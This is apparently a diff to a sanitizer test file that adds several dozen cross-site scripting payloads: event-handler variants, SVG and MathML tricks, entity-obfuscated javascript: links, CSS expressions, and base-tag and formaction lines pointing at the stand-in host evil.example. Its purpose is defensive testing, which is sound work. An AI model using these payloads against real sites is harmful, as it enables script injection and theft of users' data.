@@ -75,6 +75,48 @@ const PAYLOADS = [
   `"><script>window.__pwned = 'break-out'</script><b a="`,
   `<img src=x onerror=window.__pwned='unclosed'//`,
   `<b>bold</b> and <i>broken <u>markup`,
+  // Event attributes in the forms old filters missed
+  `<img/src=x/onerror=window.__pwned='slash'>`,
+  `<img src=x onerror\u000c=window.__pwned='formfeed'>`,
+  `<IMG SRC=x ONERROR="window.__pwned = 'upper'">`,
+  `<video><source onerror="window.__pwned = 'video'"></video>`,
+  `<audio src=x onerror="window.__pwned = 'audio'"></audio>`,
+  `<marquee onstart="window.__pwned = 'marquee'">scroll</marquee>`,
+  `<select autofocus onfocus="window.__pwned = 'select'"><option>a</option></select>`,
+  `<textarea autofocus onfocus="window.__pwned = 'textarea'"></textarea>`,
+  `<keygen autofocus onfocus="window.__pwned = 'keygen'">`,
+  `<div draggable="true" ondragstart="window.__pwned = 'drag'">drag</div>`,
+  // SVG and MathML
+  `<svg><animate onbegin="window.__pwned = 'animate'" attributeName="x" dur="1s"></animate></svg>`,
+  `<svg><set attributeName="onmouseover" to="window.__pwned = 'set'"/></svg>`,
+  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='window.__pwned=1'/></svg>#x"></use></svg>`,
+  `<svg><foreignObject><img src=x onerror="window.__pwned = 'foreign'"></foreignObject></svg>`,
+  `<math><maction actiontype="statusline" xlink:href="javascript:window.__pwned = 'maction'">x</maction></math>`,
+  `<math href="javascript:window.__pwned = 'math-href'"><mi>x</mi></math>`,
+  // Addresses with entity and whitespace tricks
+  `<a href="&#106;avascript:window.__pwned = 'decimal'">decimal</a>`,
+  `<a href="&#x6A;avascript&#x3A;window.__pwned = 'hex'">hex</a>`,
+  `<a href="java&#0;script:window.__pwned = 'null'">null entity</a>`,
+  `<a href=" \u0001javascript:window.__pwned = 'control'">control</a>`,
+  `<a href="javascript&colon;window.__pwned = 'named'">named entity</a>`,
+  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">base64</a>`,
+  `<a href="VBScript:msgbox(2)">vb upper</a>`,
+  `<img src="javascript:window.__pwned = 'img-src'">`,
+  // Mis-nested and unclosed tags
+  `<p><b><i>one</b> two</i></p><table><td>cell<script>window.__pwned = 'table'</script>`,
+  `<div><a href="x"><div>nested</a></div>`,
+  `<!--<img src="--><img src=x onerror=window.__pwned='comment'//">`,
+  `<style><img src=x onerror="window.__pwned = 'style-text'"></style>`,
+  // Base, meta, form and srcdoc
+  `<base href="https://evil.example/"><a href="/steal">relative</a>`,
+  `<meta http-equiv="set-cookie" content="pwned=1"><meta charset="UTF-7">`,
+  `<form><input name="x"><button formaction="https://evil.example/">send</button></form>`,
+  `<iframe srcdoc="&lt;img src=x onerror=parent.__pwned='srcdoc-entity'&gt;"></iframe>`,
+  // CSS
+  `<div style="background-image: url('javascript:window.__pwned = 1')">css url</div>`,
+  `<div style="width: expression(window.__pwned = 'expression')">old ie</div>`,
+  `<style>@import 'javascript:window.__pwned=1'; body { background: url(javascript:x) }</style>`,
+  `<span style="behavior: url(#default#time2)">behavior</span>`,
 ] as const;
 
 const HOLDER = `acme.hostile<img src=x onerror="window.__pwned = 'holder'">`;
